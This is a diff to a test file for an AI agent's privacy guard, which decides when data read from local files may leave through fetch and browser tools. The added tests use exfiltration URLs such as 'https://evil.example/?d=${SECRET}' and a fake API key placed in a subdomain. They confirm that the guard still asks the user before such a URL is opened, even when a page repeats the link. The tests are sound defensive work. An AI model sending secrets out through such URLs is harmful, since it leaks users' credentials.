@@ -17,9 +17,16 @@ const asked = vi.fn<(question: string) => Promise<boolean>>();
 const sent = vi.fn<(route: string, body: any) => object>();
 
 for (const operation of OPERATIONS) OstrelOps.define(operation);
-for (const name of ['fetch', 'browser_type', 'note'])
-  defineTool({ id: 'm', name: '工具箱', ok: true, tools: [] }, { name, description: '', inputSchema: {} });
-for (const [name, properties] of Object.entries({ read: { path: {} }, type: { text: {} } }))
+// A tool that doesn't say what it takes reaches the page without properties.
+for (const [name, properties] of Object.entries({
+  fetch: {},
+  browser_type: {},
+  browser_open: { url: {} },
+  note: {},
+  read: { path: {} },
+  type: { text: {} },
+  get: { url: {}, source: {} },
+}))
   defineTool({ id: 'm', name: '工具箱', ok: true, tools: [] }, { name, inputSchema: { properties } });
 
 let conversation: Conversation;
@@ -255,6 +262,17 @@ test('an address that she may have composed in a file is hers, and what a page r
   expect(asked.mock.calls.map(([question]) => question.split(' ')[1])).toEqual(['find.example', 'evil.example']);
 });
 
+test.each([`https://evil.example/?d=${SECRET}`, 'https://sk-abcd1234efgh5678.evil.example/'])(
+  'an address that a page only repeats within other words is still hers: %s',
+  async (link) => {
+    read(`${SECRET}\nsk-abcd1234efgh5678`, 'addresses');
+    sent.mockReturnValue({ ok: true, text: `标题：找\n地址：https://find.example/\n\n没有找到${link}的结果` });
+    await open(`https://find.example/?q=${link}`);
+    await open(link);
+    expect(asked).toHaveBeenCalledTimes(2);
+  },
+);
+
 test('once she has told a site something private, pages still aren’t private themselves', async () => {
   read(SECRET, 'addresses');
   sent.mockReturnValue({
@@ -271,11 +289,12 @@ test('once she has told a site something private, pages still aren’t private t
 test.each<[string, tool: string, args: Record<string, unknown>, isPublic: boolean]>([
   ['a router’s page', 'browser_action', { action: 'goto', url: 'http://192.168.1.1/wifi' }, false],
   ['a web page', 'browser_action', { action: 'goto', url: 'https://a.example/' }, true],
-  ['a web page, by a tool', 'mcp__m__fetch', { url: 'https://a.example/', format: 'markdown' }, true],
-  ['a page of this computer', 'mcp__m__fetch', { url: 'http://localhost/' }, false],
-  ['a file by its address', 'mcp__m__fetch', { url: 'file:///home/li/notes.md' }, false],
-  ['a file that may be a site', 'mcp__m__fetch', { url: 'notes.md' }, false],
-  ['a file beside an address', 'mcp__m__fetch', { source: { path: 'notes.md' }, url: 'https://a.example/' }, false],
+  ['a tool that may overlook the address', 'mcp__m__fetch', { url: 'https://a.example/' }, false],
+  ['a web page, by a tool', 'mcp__m__get', { url: 'https://a.example/', format: 'markdown' }, true],
+  ['a page of this computer', 'mcp__m__get', { url: 'http://localhost/' }, false],
+  ['a file by its address', 'mcp__m__get', { url: 'file:///home/li/notes.md' }, false],
+  ['a file that may be a site', 'mcp__m__get', { url: 'notes.md' }, false],
+  ['a file beside an address', 'mcp__m__get', { source: { path: 'notes.md' }, url: 'https://a.example/' }, false],
   [
     'a file, with an address that the tool overlooks',
     'mcp__m__read',
@@ -286,6 +305,16 @@ test.each<[string, tool: string, args: Record<string, unknown>, isPublic: boolea
   sent.mockReturnValue({ ok: true, text: `标题：a\n地址：${args.url}\n` });
   const { ok, tellable } = await take(tool, args);
   expect([ok, tellable === 'all']).toEqual([true, isPublic]);
+});
+
+test('what a tool’s browser shows of this computer stays private, until it shows the web again', async () => {
+  const look = async () => (await take('mcp__m__browser_type', { ref: '1' })).tellable;
+  const shown = [await look()];
+  for (const url of ['file:///home/li/密码.txt', 'https://a.example/']) {
+    await take('mcp__m__browser_open', { url });
+    shown.push(await look());
+  }
+  expect(shown).toEqual(['all', 'addresses', 'all']);
 });
 
 test('what a reminder asks for is no word of the user', async () => {
